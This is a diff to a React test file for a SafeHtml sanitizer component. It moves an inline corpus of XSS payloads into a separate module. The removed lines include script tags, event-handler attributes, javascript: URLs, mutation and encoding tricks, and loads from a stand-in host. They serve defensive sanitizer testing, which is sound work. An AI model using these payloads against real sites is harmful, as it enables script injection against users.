@@ -2,46 +2,11 @@ import { render, screen } from '@testing-library/react';
 import { afterEach, describe, expect, it } from 'vitest';
 import { defaultWhiteListTags } from './defaultWhiteListTags';
 import { SafeHtml } from './SafeHtml';
+import { kitAttributes, unsafeElements, xssCorpus } from './testing/xssCorpus';
 
 type Probe = Window & { xss?: number };
 const probe = window as Probe;
 afterEach(() => delete probe.xss);
-
-const xssCorpus = [
-  '<script>window.xss = 1</script>',
-  '<SCRIPT SRC=//evil.example/x.js></SCRIPT>',
-  '<img src=x onerror="window.xss = 1">',
-  '<svg onload="window.xss = 1"><circle r="1"/></svg>',
-  '<svg><script>window.xss = 1</script></svg>',
-  '<math><mtext><table><mglyph><style><img src=x onerror="window.xss = 1">',
-  '<p onclick="window.xss = 1" style="background:url(javascript:alert(1))">click</p>',
-  '<a href="javascript:window.xss = 1">link</a>',
-  '<a href="jav&#x09;ascript:window.xss = 1">link</a>',
-  '<iframe src="javascript:window.xss = 1"></iframe>',
-  '<iframe srcdoc="<script>window.xss = 1</script>"></iframe>',
-  '<object data="data:text/html,<script>window.xss = 1</script>"></object>',
-  '<form action="https://evil.example"><button formaction="javascript:window.xss = 1">go</button></form>',
-  '<details open ontoggle="window.xss = 1">',
-  '<body onload="window.xss = 1">',
-  '<style>@import "https://evil.example/x.css";</style>',
-  '<link rel="stylesheet" href="https://evil.example/x.css">',
-  '<meta http-equiv="refresh" content="0;url=javascript:window.xss = 1">',
-  '<template><img src=x onerror="window.xss = 1"></template>',
-  '<noscript><p title="</noscript><img src=x onerror=window.xss=1>">',
-  '<ul><li onmouseover="window.xss = 1">item</li></ul>',
-  '<table background="javascript:window.xss = 1"><tr><td>cell</td></tr></table>',
-  '&lt;script&gt;window.xss = 1&lt;/script&gt;',
-  '&lt;img src=x onerror="window.xss = 1"&gt;',
-  '&amp;lt;img src=x onerror="window.xss = 1"&amp;gt;',
-  '<<script>script>window.xss = 1<</script>/script>',
-  '<!--<img src="--><img src=x onerror="window.xss = 1">',
-];
-
-/** What the kit's own list elements carry; nothing of the markup. */
-const kitAttributes = new Set(['class', 'spacing']);
-
-const unsafeElements =
-  'script, style, img, svg, math, iframe, object, embed, link, meta, form, button, a, template, details';
 
 describe('SafeHtml against markup from outside', () => {
   it.each(xssCorpus)('keeps nothing that runs or loads: %s', async (payload) => {
